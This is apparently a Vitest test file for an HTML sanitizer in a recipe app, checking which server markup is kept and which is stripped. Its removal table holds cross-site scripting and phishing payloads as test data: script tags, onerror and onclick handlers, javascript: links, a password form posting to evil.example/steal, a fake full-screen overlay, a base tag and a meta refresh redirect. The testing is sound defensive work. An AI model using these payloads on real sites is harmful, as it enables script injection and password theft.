/*
 * Pins down which markup from the server may be drawn, by comparing the exact string that comes
 * out. The first table holds fragments that must pass unchanged; the second holds fragments that
 * must lose something, with what is left. Widening the allowed tags or attributes should show up
 * as a failure in the second table.
 */
import { describe, expect, it } from 'vitest';
import { HtmlUtils } from '@/utils/html';

describe('HtmlUtils.sanitize', () => {
  it.each([
    ['a paragraph', '<p>Thon, œuf dur</p>', '<p>Thon, œuf dur</p>'],
    [
      'a list',
      '<ul><li>Tomates</li><li>Olives</li></ul><ol><li>Un</li></ol>',
      '<ul><li>Tomates</li><li>Olives</li></ul><ol><li>Un</li></ol>',
    ],
    [
      'emphasis',
      '<b>gras</b> <i>italique</i> <em>em</em> <strong>fort</strong> <u>souligné</u><br><span>texte</span>',
      '<b>gras</b> <i>italique</i> <em>em</em> <strong>fort</strong> <u>souligné</u><br><span>texte</span>',
    ],
    ['plain text', 'Sel et poivre', 'Sel et poivre'],
  ])('keeps %s', (_case, html, kept) => {
    expect(HtmlUtils.sanitize(html)).toBe(kept);
  });

  // A refused tag normally loses only its markup: the `div`, the link and the button leave their
  // text behind. Scripts, styles and the SVG go together with their content, and a picture has no
  // text to leave. Data and aria attributes have their own row because DOMPurify lets them through
  // by default, apart from the attribute list; the two extra options in `sanitize` turn that off.
  it.each([
    ['a script', '<p>Thon</p><script>alert(1)</script>', '<p>Thon</p>'],
    ['an event handler', '<p onclick="alert(1)">Thon</p>', '<p>Thon</p>'],
    ['a style element that hides the tab bar', '<style>ion-tab-bar{display:none}</style>Thon', 'Thon'],
    ['a style attribute', '<span style="color:red">Thon</span>', '<span>Thon</span>'],
    [
      'a full-screen overlay',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Mot de passe</div>',
      'Mot de passe',
    ],
    [
      'a form asking for the password',
      '<form action="https://evil.example/steal"><input type="password" name="pw"><button>OK</button></form>',
      'OK',
    ],
    ['a link away from the app', '<a href="https://evil.example">Voir la recette</a>', 'Voir la recette'],
    ['a javascript link', '<a href="javascript:alert(1)">Thon</a>', 'Thon'],
    ['a tracking picture', '<p>Thon<img src="https://tracker.example/pixel.gif"></p>', '<p>Thon</p>'],
    ['a picture with a handler', '<img src=x onerror="alert(1)">', ''],
    ['a frame', '<iframe src="https://evil.example"></iframe>Thon', 'Thon'],
    ['an svg', '<svg><a xlink:href="https://evil.example"><text>Thon</text></a></svg>', ''],
    ['a class and an id', '<p class="k-toast" id="root">Thon</p>', '<p>Thon</p>'],
    ['data and aria attributes', '<span data-x="1" aria-hidden="true">Thon</span>', '<span>Thon</span>'],
    ['a base that would move every address', '<base href="https://evil.example/">Thon', 'Thon'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">Thon', 'Thon'],
    ['an attribute on an allowed tag', '<b title="x">Thon</b>', '<b>Thon</b>'],
  ])('removes %s', (_case, html, left) => {
    expect(HtmlUtils.sanitize(html)).toBe(left);
  });
});
